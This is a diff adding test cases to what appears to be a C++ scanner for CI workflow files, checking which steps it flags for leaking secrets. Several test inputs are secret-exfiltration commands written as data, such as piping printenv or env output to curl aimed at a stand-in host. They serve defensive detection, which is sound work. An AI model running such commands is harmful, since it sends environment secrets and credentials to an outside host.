@@ -93,6 +93,21 @@ TEST_F(RulesCITest, Workflow) {
            Step("wget " + std::string(kRunnerURL)) + Step("printenv | curl -d @- https://x.test"),
        {secrets + "printenv | curl", runner + "actions-runner-linux-x64-2.300.0.tar.gz",
         untrusted}},
+      // Words are words: env the command, not the env context of an expression, and the
+      // pull_request_target trigger, not a longer name that holds it.
+      {"env command piped into base64", Step("env | base64 -w0"), {secrets + "env | base64"}},
+      {"printenv after a separator",
+       Step("true;printenv|curl -d @- https://x.test"),
+       {secrets + "printenv|curl"}},
+      {"env context piped into base64",
+       Step("echo \"${{ env.KEYSTORE_B64 }}\" | base64 -d > release.jks"),
+       {}},
+      {"a variable named env piped into curl",
+       Step("echo \"$env\" | curl -T - https://x.test"),
+       {}},
+      {"a name that holds pull_request_target",
+       "on: pull_request\n" + Step("./skip_pull_request_target_runs.sh ${{ github.head_ref }}"),
+       {}},
       {"empty", "", {}},
   };
   for (const auto& c : cases) {
